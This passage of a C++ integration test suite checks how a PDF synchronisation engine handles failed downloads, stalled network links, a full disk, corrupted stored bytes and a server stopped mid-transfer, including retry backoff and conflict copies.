        [&](const UUID& doc) {
          if (fault.begin) fault.begin(*cluster, QuendrixDocsSchema::bytesRecordName(doc), two.account.role);
        },
        [&full](const std::filesystem::path& target) {
          if (full) throw vsync::FileOpError(std::make_error_code(std::errc::no_space_on_device),
                                             "cannot copy " + target.filename().string() + ": No space left on device");
        });
    const std::string bytesRecord = QuendrixDocsSchema::bytesRecordName(id);

    // The download fails and says why; B's edit stays whole here.
    ASSERT_TRUE(two.until([&] { return two.b->changeCount(Kind::downloadFailed) > 0; })) << stateOf("B", *two.b, id);
    two.b->sync->waitUntilIdle();
    for (const auto& c : two.b->changes()) {
      if (c.kind == Kind::downloadFailed) {
        EXPECT_NE(c.message.find(fault.reason), std::string::npos) << c.message;
      }
    }
    EXPECT_TRUE(holdsSomewhere(*two.b, ours)) << stateOf("B", *two.b, id);
    EXPECT_FALSE(holdsSomewhere(*two.b, theirs)) << "nothing of a failed version installed";
    if (fault.lasting) {
      // No retry can bring that version: B's edit goes up beside it now,
      // and A's version stays A's.
      EXPECT_TRUE(fetchingFast(two, [&] {
        return holdsSomewhere(*two.a, ours) && TwoComputers::settled(*two.a) && TwoComputers::settled(*two.b);
      })) << stateOf("A", *two.a, id) << stateOf("B", *two.b, id);
      EXPECT_TRUE(downHas(*two.a, "Plan.pdf", theirs));
    } else {
      // B's edit waits for the version, pending, while tries go on.
      EXPECT_TRUE(synctest::pump([&] { return two.b->sync->failedDownloads().count(id) > 0; }, 0))
          << stateOf("B", *two.b, id);
      EXPECT_FALSE(TwoComputers::settled(*two.b));
      EXPECT_TRUE(downHas(*two.b, "Plan.pdf", ours));
    }
    // Ten minutes of the failure: the tries back off (at once, then after
    // 1, 2, 4 minutes), they do not follow every fetch.
    const double from = platform::MainQueue::shared().clock();
    const int before = two.b->changeCount(Kind::downloadFailed);
    fetchingFast(two, [&] { return platform::MainQueue::shared().clock() - from > 600; });
    two.b->sync->waitUntilIdle();
    EXPECT_LE(two.b->changeCount(Kind::downloadFailed) - before, 6) << "tries that do not back off";
    EXPECT_TRUE(holdsSomewhere(*two.b, ours));

    // The cause goes: both settle with both versions (which keeps the name
    // is the conflict rule's: the later edit).
    std::string finalTheirs = theirs;
    full = false;
    if (fault.end) fault.end(*cluster, bytesRecord, two.account.role);
    if (wrongKind) {
      finalTheirs = synctest::pdfBytes("A's third");
      synctest::writeFile(two.a->docs() / "Plan.pdf", finalTheirs);
      two.a->sync->noteLocalChange(two.a->docs() / "Plan.pdf");
    }
    if (fault.opened) {
      // A version no try brings comes once the document is opened.
      std::filesystem::path got;
      ASSERT_TRUE(synctest::pump([&] {
        try {
          got = two.b->sync->download(id);
        } catch (const std::exception&) {
        }
        return !got.empty();
      })) << stateOf("B", *two.b, id);
      EXPECT_EQ(synctest::readFile(got), finalTheirs);
    }
    EXPECT_TRUE(fetchingFast(two, [&] { return bothHoldBoth(two, ours, finalTheirs); }))
        << stateOf("A", *two.a, id) << stateOf("B", *two.b, id);
    two.a->sync->waitUntilIdle();
    two.b->sync->waitUntilIdle();
    EXPECT_EQ(downEntries(two.a->docs()).size(), 2u) << stateOf("A", *two.a, id);
    EXPECT_EQ(downEntries(two.b->docs()).size(), 2u) << stateOf("B", *two.b, id);
  }
}

}  // namespace

namespace {

// A's link to the server stalls in the middle of a send (nothing passes
// either way, nothing closes): the window's queue keeps turning while the
// call waits, the call ends after the client's answer time-out and is tried
// again, and once the link passes again the edit reaches B.
TEST(SynchroniserFailedDownloads, AStalledLinkTimesOutAndTheSendGoesOnce) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_stalled_link");
  auto cloud = synctest::cloudFor(*cluster, two.account.role, two.account.password);
  synctest::StallingProxy proxy(two.tmp.path() / "proxy", cloud.settings.host, cloud.settings.port);
  ASSERT_TRUE(proxy.listening());
  cloud.settings.host = (two.tmp.path() / "proxy").string();
  cloud.settings.answerTimeoutSeconds = 5;
  cloud.settings.connectTimeoutSeconds = 5;
  two.a = std::make_unique<synctest::Device>(two.tmp.path() / "A2", cloud);
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string v1 = synctest::pdfBytes("through the proxy");
  synctest::writeFile(two.a->docs() / "Link.pdf", v1);
  const UUID id = two.a->sync->enrol(two.a->docs() / "Link.pdf");
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a) && downHas(*two.b, "Link.pdf", v1); }))
      << stateOf("A", *two.a, id) << stateOf("B", *two.b, id);

  proxy.setStalled(true);
  const std::string v2 = synctest::pdfBytes("sent while the link stalls", 200000);
  synctest::writeFile(two.a->docs() / "Link.pdf", v2);
  two.a->sync->noteLocalChange(two.a->docs() / "Link.pdf");
  ASSERT_TRUE(synctest::pump([&] { return proxy.held() > 0; })) << stateOf("A", *two.a, id);
  // The main queue turns while the call waits on the link (a call made on
  // it would hold these turns until the time-out, when the proxy holds the
  // connection no more).
  int turned = 0;
  for (; turned < 10 && proxy.held() > 0; ++turned) synctest::turns(1);
  EXPECT_EQ(turned, 10) << "the main queue waited on the stalled link";
  // The held call ends on its time-out (sending is tried again, and fails
  // again while the link stalls). The first call the link holds may be the
  // send or a periodic fetch that came due meanwhile: either ends so.
  ASSERT_TRUE(synctest::pump([&] {
    return two.a->loggedCount("send kick failed \u2014 The cloud server cannot be reached.") +
               two.a->loggedCount("fetch failed \u2014 The cloud server cannot be reached.") >=
           1;
  }, 5)) << stateOf("A", *two.a, id);
  EXPECT_FALSE(TwoComputers::settled(*two.a));
  EXPECT_TRUE(downHas(*two.b, "Link.pdf", v1));

  proxy.setStalled(false);
  EXPECT_TRUE(two.until([&] { return TwoComputers::settled(*two.a) && downHas(*two.b, "Link.pdf", v2); }))
      << stateOf("A", *two.a, id) << stateOf("B", *two.b, id);
  EXPECT_EQ(cluster->adminSQL("SELECT count(*) FROM cloud.records WHERE record_name = '" +
                              QuendrixDocsSchema::bytesRecordName(id) + "'"),
            "1");
}

}  // namespace

namespace {

// B's link stalls while B downloads A's newer version (the document record
// read, the bytes asked for, nothing answered and nothing closed): B's work
// queue and the window's queue go on, the download fails after the answer
// time-out saying the connection was lost, B keeps its version and the
// row says the newer one waits; once the link passes again it comes down.
TEST(SynchroniserFailedDownloads, AStalledLinkEndsADownloadThatComesOnceItPasses) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_stalled_fetch");
  auto cloud = synctest::cloudFor(*cluster, two.account.role, two.account.password);
  synctest::StallingProxy proxy(two.tmp.path() / "proxy", cloud.settings.host, cloud.settings.port);
  ASSERT_TRUE(proxy.listening());
  cloud.settings.host = (two.tmp.path() / "proxy").string();
  cloud.settings.answerTimeoutSeconds = 5;
  cloud.settings.connectTimeoutSeconds = 5;
  two.b = std::make_unique<synctest::Device>(two.tmp.path() / "B2", cloud);
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string v0 = synctest::pdfBytes("first");
  const UUID id = two.enrolOnA("Plan.pdf", v0);
  const std::string h0 = two.a->row(id).contentHash;
  ASSERT_TRUE(two.until([&] {
    return downHas(*two.b, "Plan.pdf", v0) && TwoComputers::settled(*two.b) && two.b->row(id).syncedHash == h0;
  })) << stateOf("B", *two.b, id);

  // The link stalls once B's next download has read the document record.
  const cloud::RecordID docID{QuendrixDocsSchema::recordName(id), QuendrixDocsSchema::zoneID("pdf")};
  auto armed = std::make_shared<std::atomic<bool>>(true);
  two.b->sync->setFetchedRecordHook([&proxy, armed, docID](const cloud::Record& record) {
    if (record.recordID() == docID && armed->exchange(false)) proxy.setStalled(true);
  });
  const std::string v1 = synctest::pdfBytes("second", 300000);
  synctest::writeFile(two.a->docs() / "Plan.pdf", v1);
  two.a->sync->noteLocalChange(two.a->docs() / "Plan.pdf");
  two.a->sync->waitUntilIdle();
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); }));
  const std::string h1 = two.a->row(id).contentHash;
  ASSERT_TRUE(two.until([&] { return !armed->load() && proxy.held() > 0; })) << stateOf("B", *two.b, id);

  // The stalled call holds neither B's work queue nor the window's.
  const auto t0 = std::chrono::steady_clock::now();
  EXPECT_EQ(two.b->sync->documents().size(), 1u);
  two.b->sync->waitUntilIdle();
  int turned = 0;
  for (; turned < 10 && proxy.held() > 0; ++turned) synctest::turns(1);
  EXPECT_EQ(turned, 10) << "the main queue waited on the stalled link";
  EXPECT_LT(std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count(), 4.5);
  EXPECT_TRUE(two.b->sync->isDownloading(id));

  ASSERT_TRUE(synctest::pump([&] { return two.b->changeCount(Kind::downloadFailed) > 0; }, 0))
      << stateOf("B", *two.b, id);
  two.b->sync->waitUntilIdle();
  for (const auto& c : two.b->changes())
    if (c.kind == Kind::downloadFailed) {
      EXPECT_NE(c.message.find("connection to the cloud server was lost"), std::string::npos) << c.message;
    }
  EXPECT_TRUE(two.b->loggedStart("download of " + id.uuidString() + " failed \u2014 "));
  EXPECT_TRUE(downHas(*two.b, "Plan.pdf", v0));
  {
    const auto row = two.b->row(id);
    EXPECT_EQ(row.syncedHash, h0) << "the row claims a version it does not hold";
    EXPECT_EQ(row.contentHash, h0);
    EXPECT_EQ(row.remoteHash, h1);
  }
  EXPECT_TRUE(std::filesystem::is_empty(two.b->sync->incomingDirectory()));

  proxy.setStalled(false);
  EXPECT_TRUE(two.until([&] {
    const auto row = two.b->row(id);
    return downHas(*two.b, "Plan.pdf", v1) && TwoComputers::settled(*two.b) && row.syncedHash == h1 &&
           row.contentHash == h1;
  })) << stateOf("B", *two.b, id);
  EXPECT_EQ(downEntries(two.b->docs()), std::vector<std::string>{"Plan.pdf"});
}

}  // namespace

namespace {

// The server stops hard while B downloads A's newer version over B's
// unchanged copy, right after the document record was read: the download
// fails as a passing failure, B keeps its version whole and its row claims
// no version it does not hold (the newer one waits), sync says the server
// is gone; once the server is back the version comes down and a change B
// made meanwhile of another document goes up.
TEST(SynchroniserFailedDownloads, TheServerStoppedMidDownloadLeavesTheRowOnWhatItHolds) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_stop_mid_fetch");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string v0 = synctest::pdfBytes("first");
  const UUID id = two.enrolOnA("Plan.pdf", v0);
  const std::string h0 = two.a->row(id).contentHash;
  ASSERT_TRUE(two.until([&] {
    return downHas(*two.b, "Plan.pdf", v0) && TwoComputers::settled(*two.b) && two.b->row(id).syncedHash == h0;
  }));

  const cloud::RecordID docID{QuendrixDocsSchema::recordName(id), QuendrixDocsSchema::zoneID("pdf")};
  auto armed = std::make_shared<std::atomic<bool>>(true);
  auto stopped = std::make_shared<std::atomic<bool>>(false);
  test::CloudCluster* server = cluster;
  two.b->sync->setFetchedRecordHook([=](const cloud::Record& record) {
    if (record.recordID() != docID || !armed->exchange(false)) return;
    *stopped = server->stop("immediate");
  });
  const std::string v1 = synctest::pdfBytes("second", 2u << 20);
  synctest::writeFile(two.a->docs() / "Plan.pdf", v1);
  two.a->sync->noteLocalChange(two.a->docs() / "Plan.pdf");
  two.a->sync->waitUntilIdle();
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a) || stopped->load(); }));
  const std::string h1 = two.a->row(id).contentHash;
  ASSERT_TRUE(synctest::pump([&] { return stopped->load(); })) << stateOf("B", *two.b, id);

  ASSERT_TRUE(synctest::pump([&] { return !two.b->sync->isDownloading(id); }, 0)) << stateOf("B", *two.b, id);
  two.b->sync->waitUntilIdle();
  EXPECT_TRUE(downHas(*two.b, "Plan.pdf", v0));
  EXPECT_EQ(downEntries(two.b->docs()), std::vector<std::string>{"Plan.pdf"}) << "no partial file";
  {
    const auto row = two.b->row(id);
    EXPECT_EQ(row.syncedHash, h0) << "the row claims a version it does not hold";
    EXPECT_EQ(row.contentHash, h0);
    EXPECT_EQ(row.remoteHash, h1);
  }
  EXPECT_EQ(two.b->sync->failedDownloads().count(id), 1u) << "the version is tried again";
  // A change made while the server is away waits, and sync says why.
  const std::string other = synctest::pdfBytes("made while the server was away");
  synctest::writeFile(two.b->docs() / "Other.pdf", other);
  const UUID otherID = two.b->sync->enrol(two.b->docs() / "Other.pdf");
  EXPECT_TRUE(synctest::pump([&] {
    const auto activity = two.b->sync->engine().settledActivity();
    return activity.kind == vsync::SyncActivity::Kind::failed &&
           activity.problem == vsync::SyncActivity::Problem::connectionLost;
  })) << stateOf("B", *two.b, otherID);
  EXPECT_FALSE(TwoComputers::settled(*two.b));

  ASSERT_TRUE(cluster->start());
  EXPECT_TRUE(fetchingFast(two, [&] {
    const auto row = two.b->row(id);
    return downHas(*two.b, "Plan.pdf", v1) && row.syncedHash == h1 && TwoComputers::settled(*two.b) &&
           downHas(*two.a, "Other.pdf", other);
  })) << stateOf("A", *two.a, id) << stateOf("B", *two.b, id);
  two.b->sync->waitUntilIdle();
  EXPECT_TRUE(std::filesystem::is_empty(two.b->sync->incomingDirectory()));
  EXPECT_EQ(two.b->sync->engine().settledActivity().kind, vsync::SyncActivity::Kind::idle);
}

}  // namespace

namespace {

// The server stops hard while B downloads A's newer version over B's own
// edit, and starts again: the edit waits (pending, whole), the download is
// tried again, and both computers settle holding both versions.
TEST(SynchroniserFailedDownloads, TheServerStoppedWhileAnEditWaitsForAVersion) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_stall_stop");
  const std::string theirs = synctest::pdfBytes("A's large second", 16u << 20);
  const std::string ours = synctest::pdfBytes("B's edit");
  const UUID id = editedOnBothWhileBAway(two, *cluster, theirs, ours);

  ASSERT_TRUE(synctest::pump([&] {
    return two.b->sync->downloadFraction(id).value_or(0) > 0 || two.b->changeCount(Kind::conflictCopyCreated) > 0;
  }, 0)) << stateOf("B", *two.b, id);
  ASSERT_TRUE(cluster->stop("immediate"));
  EXPECT_TRUE(synctest::pump([&] { return !two.b->sync->isDownloading(id); }, 0));
  EXPECT_TRUE(holdsSomewhere(*two.b, ours));
  ASSERT_TRUE(cluster->start());
  EXPECT_TRUE(fetchingFast(two, [&] { return bothHoldBoth(two, ours, theirs); }))
      << stateOf("A", *two.a, id) << stateOf("B", *two.b, id);
  two.b->sync->waitUntilIdle();
  EXPECT_EQ(downEntries(two.b->docs()).size(), 2u) << stateOf("B", *two.b, id);
  EXPECT_TRUE(std::filesystem::is_empty(two.b->sync->incomingDirectory()));
  RecordProperty("download_cut_by_the_stop", two.b->changeCount(Kind::downloadFailed) > 0 ? "yes" : "no");
}

}  // namespace

namespace {

// A document B references where it lies, outside B's synced folder, edited
// on B while A's newer version cannot come down: as for the folder's
// documents, a cause that passes keeps the edit pending while the tries back
// off, and a version that never comes leaves the edit kept beside it and
// sent, never waiting unsent.
TEST(SynchroniserFailedDownloads, AReferencedDocumentsEditIsNeverStranded) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  const struct {
    const char* name;
    bool lasting;
  } faults[] = {{"disk full", false}, {"bytes cut", true}};
  int n = 0;
  for (const auto& fault : faults) {
    SCOPED_TRACE(fault.name);
    TwoComputers two(*cluster, "down_ref" + std::to_string(n++));
    ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
    ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
    const auto away = two.tmp.path() / "away";
    const auto file = away / "Plan.pdf";
    synctest::writeFile(file, synctest::pdfBytes("first"));
    vsync::QuendrixDocumentSync::Reference reference;
    reference.cloudPath = "Plan.pdf";
    reference.bookmark = vsync::QuendrixBookmark::make(file);
    const UUID id = two.b->sync->enrol(file, std::nullopt, reference);
    ASSERT_TRUE(two.b->row(id).referencedPath) << stateOf("B", *two.b, id);
    // A keeps it in its folder under its cloud path.
    const std::filesystem::path onA = two.a->docs() / "Plan.pdf";
    ASSERT_TRUE(two.until([&] {
      return TwoComputers::settled(*two.b) && TwoComputers::settled(*two.a) &&
             downHas(*two.a, "Plan.pdf", synctest::readFile(file));
    })) << stateOf("A", *two.a, id) << stateOf("B", *two.b, id);
    two.a->sync->waitUntilIdle();

    // A sends a newer version while B is away; B's user edits the file.
    two.b.reset();
    const std::string theirs = synctest::pdfBytes("A's second"), ours = synctest::pdfBytes("B's edit");
    const std::string sentBefore = two.a->row(id).syncedHash;
    synctest::writeFile(onA, theirs);
    two.a->sync->noteLocalChange(onA);
    two.a->sync->waitUntilIdle();
    ASSERT_TRUE(synctest::pump([&] {
      return TwoComputers::settled(*two.a) && two.a->row(id).syncedHash != sentBefore;
    })) << stateOf("A", *two.a, id);
    const std::string bytesRecord = QuendrixDocsSchema::bytesRecordName(id);
    std::string error;
    if (fault.lasting)
      cluster->adminSQL("UPDATE cloud.asset_chunks SET data = substring(data from 1 for 64) WHERE record_name = '" +
                            bytesRecord + "'",
                        &error);
    ASSERT_EQ(error, "");
    synctest::writeFile(file, ours);
    std::atomic<bool> full{!fault.lasting};
    two.b = std::make_unique<synctest::Device>(two.tmp.path() / "B",
                                               synctest::cloudFor(*cluster, two.account.role, two.account.password));
    two.b->sync->setInstallHook([&full](const std::filesystem::path& target) {
      if (full) throw vsync::FileOpError(std::make_error_code(std::errc::no_space_on_device),
                                         "cannot copy " + target.filename().string() + ": No space left on device");
    });
    ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
    ASSERT_TRUE(two.until([&] { return two.b->changeCount(Kind::downloadFailed) > 0; })) << stateOf("B", *two.b, id);
    two.b->sync->waitUntilIdle();

    if (fault.lasting) {
      // B's edit goes up beside the version that cannot come.
      EXPECT_TRUE(fetchingFast(two, [&] {
        return holdsSomewhere(*two.a, ours) && TwoComputers::settled(*two.a) && TwoComputers::settled(*two.b);
      })) << stateOf("A", *two.a, id) << stateOf("B", *two.b, id);
      EXPECT_EQ(synctest::readFile(onA), theirs);
      bool kept = false;
      for (const auto& e : std::filesystem::directory_iterator(away))
        kept = kept || (e.path().filename().string().find("(conflict ") != std::string::npos &&
                        synctest::readFile(e.path()) == ours);
      EXPECT_TRUE(kept) << "the edit is kept beside the document, where it was";
      // And the version that cannot come is not tried again and again.
      const double from = platform::MainQueue::shared().clock();
      const int before = two.b->changeCount(Kind::downloadFailed);
      fetchingFast(two, [&] { return platform::MainQueue::shared().clock() - from > 600; });
      two.b->sync->waitUntilIdle();
      EXPECT_LE(two.b->changeCount(Kind::downloadFailed) - before, 6) << "tries without end";
      continue;
    }
    // The edit waits, pending, and the tries back off over ten minutes.
    EXPECT_TRUE(synctest::pump([&] { return two.b->sync->failedDownloads().count(id) > 0; }, 0))
        << stateOf("B", *two.b, id);
    EXPECT_EQ(synctest::readFile(file), ours) << "the edit is overwritten";
    const double from = platform::MainQueue::shared().clock();
    const int before = two.b->changeCount(Kind::downloadFailed);
    fetchingFast(two, [&] { return platform::MainQueue::shared().clock() - from > 600; });
    two.b->sync->waitUntilIdle();
    EXPECT_LE(two.b->changeCount(Kind::downloadFailed) - before, 6) << "tries that do not back off";
    EXPECT_EQ(synctest::readFile(file), ours);
    EXPECT_FALSE(TwoComputers::settled(*two.b));
    // Room again: both settle holding both versions.
    full = false;
    EXPECT_TRUE(fetchingFast(two, [&] {
      return holdsSomewhere(*two.a, ours) && holdsSomewhere(*two.a, theirs) && TwoComputers::settled(*two.a) &&
             TwoComputers::settled(*two.b);
    })) << stateOf("A", *two.a, id) << stateOf("B", *two.b, id);
  }
}

}  // namespace
